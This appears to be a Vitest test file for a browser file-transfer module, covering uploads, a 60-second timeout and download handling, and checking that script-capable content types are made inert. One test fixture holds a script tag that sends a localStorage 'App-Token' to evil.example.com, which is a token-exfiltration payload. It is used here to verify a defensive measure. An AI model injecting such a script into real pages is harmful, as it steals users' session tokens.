/*
 * Pins down the browser's upload and download behaviour with fetch replaced by a stub in each
 * transfer test. Uploads are checked for the request they build and for how they fail, downloads
 * for the status and temporary address they return. The two helper functions, which choose a
 * blob's type and a saved file's name, are tested directly with tables.
 */
import { afterEach, describe, expect, it, vi } from 'vitest'
import { createBrowserTransfer, fileNameOf, inertType } from './transfer'

afterEach(() => {
  vi.unstubAllGlobals()
  // Puts the real clock back even when the timeout test fails halfway.
  vi.useRealTimers()
})

describe('browser transfers', () => {
  it('uploads one file as multipart in the named field with the given headers and answers the body as text', async () => {
    const fetchMock = vi.fn(async () => new Response('{"data":{"url":"/f/a.png"}}', { status: 200 }))
    vi.stubGlobal('fetch', fetchMock)
    const file = new File(['pixels'], 'a.png', { type: 'image/png' })

    const result = await createBrowserTransfer().uploadFile({
      url: '/prod-api/common/upload',
      file,
      name: 'file',
      header: { Authorization: 't' },
    })

    expect(result).toEqual({ statusCode: 200, data: '{"data":{"url":"/f/a.png"}}' })
    // The mock is declared without parameters, so its recorded arguments need a cast before they
    // can be read.
    const [url, init] = fetchMock.mock.calls[0] as unknown as [string, RequestInit]
    expect(url).toBe('/prod-api/common/upload')
    expect(init.method).toBe('POST')
    // The exact match also shows that no Content-Type is passed by hand; fetch must set it itself,
    // since it has to carry the multipart boundary.
    expect(init.headers).toEqual({ Authorization: 't' })
    const body = init.body as FormData
    expect([...body.keys()]).toEqual(['file'])
    expect((body.get('file') as File).name).toBe('a.png')
  })

  it('gives up after 60000 ms', async () => {
    // Must come before the upload starts, or its timeout would be set on the real clock.
    vi.useFakeTimers()
    vi.stubGlobal(
      'fetch',
      vi.fn(
        (_: string, init: RequestInit) =>
          new Promise((_resolve, reject) =>
            init.signal!.addEventListener('abort', () => reject(new DOMException('aborted', 'AbortError'))),
          ),
      ),
    )
    const upload = createBrowserTransfer().uploadFile({ url: '/u', file: new Blob(['x']), name: 'file' })
    // Attached before the clock moves, so the rejection already has a handler when it happens.
    const outcome = expect(upload).rejects.toThrow('uploadFile:fail timeout')
    await vi.advanceTimersByTimeAsync(59_999)
    // Brings the total to 59,999 + 1 = 60,000 ms.
    await vi.advanceTimersByTimeAsync(1)
    await outcome
  })

  it('fails an upload whose transfer fails', async () => {
    vi.stubGlobal(
      'fetch',
      vi.fn(async () => Promise.reject(new TypeError('Failed to fetch'))),
    )
    await expect(
      createBrowserTransfer().uploadFile({ url: '/u', file: new Blob(['x']), name: 'file' }),
    ).rejects.toThrow('uploadFile:fail')
  })

  it('downloads to a temporary address with the status of the answer', async () => {
    vi.stubGlobal(
      'fetch',
      vi.fn(async () => new Response('pdf', { status: 404 })),
    )
    vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:tmp')
    // An error status does not reject: the caller gets 404 with the address and has to check the
    // status.
    await expect(createBrowserTransfer().downloadFile('/f/合同.pdf')).resolves.toEqual({
      statusCode: 404,
      tempFilePath: 'blob:tmp',
    })
  })

  // Types that can carry script, and a missing type, become application/octet-stream. The others
  // keep their type in lower case, so IMAGE/PNG gives image/png.
  it.each([
    ['text/html; charset=utf-8', 'application/octet-stream'],
    ['image/svg+xml', 'application/octet-stream'],
    ['application/xhtml+xml', 'application/octet-stream'],
    ['text/xml', 'application/octet-stream'],
    ['application/javascript', 'application/octet-stream'],
    ['', 'application/octet-stream'],
    ['application/pdf', 'application/pdf'],
    ['IMAGE/PNG', 'image/png'],
    ['image/jpeg', 'image/jpeg'],
    ['video/mp4', 'video/mp4'],
  ])('keeps a downloaded file of type %j under the type %s', (served, kept) => {
    expect(inertType(served)).toBe(kept)
  })

  it('never gives an HTML attachment a temporary address of a type the browser would run', async () => {
    const attack = '<script>fetch("https://evil.example.com/?t=" + localStorage.getItem("App-Token"))</script>'
    vi.stubGlobal(
      'fetch',
      vi.fn(async () => new Response(attack, { headers: { 'Content-Type': 'text/html' } })),
    )
    const created: Blob[] = []
    // Records the blob and then returns the fixed address, so the type it was created with can be
    // inspected.
    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => (created.push(blob as Blob), 'blob:tmp'))
    await createBrowserTransfer().downloadFile('/profile/upload/报价.html')
    expect(created.map((blob) => blob.type)).toEqual(['application/octet-stream'])
    // Only the type changes; the content must arrive untouched.
    expect(await created[0].text()).toBe(attack)
  })

  it.each([
    ['/profile/upload/2024/%E5%90%88%E5%90%8C.pdf?x=1', '合同.pdf'],
    ['http://h/a/b.png#top', 'b.png'],
    ['blob:http://h/uuid', 'uuid'],
  ])('names a saved file after the last segment of %s', (url, name) => {
    // The query and fragment are dropped and percent escapes decoded, so b.png#top gives b.png. A
    // blob address has no file name, so its identifier is used.
    expect(fileNameOf(url)).toBe(name)
  })
})
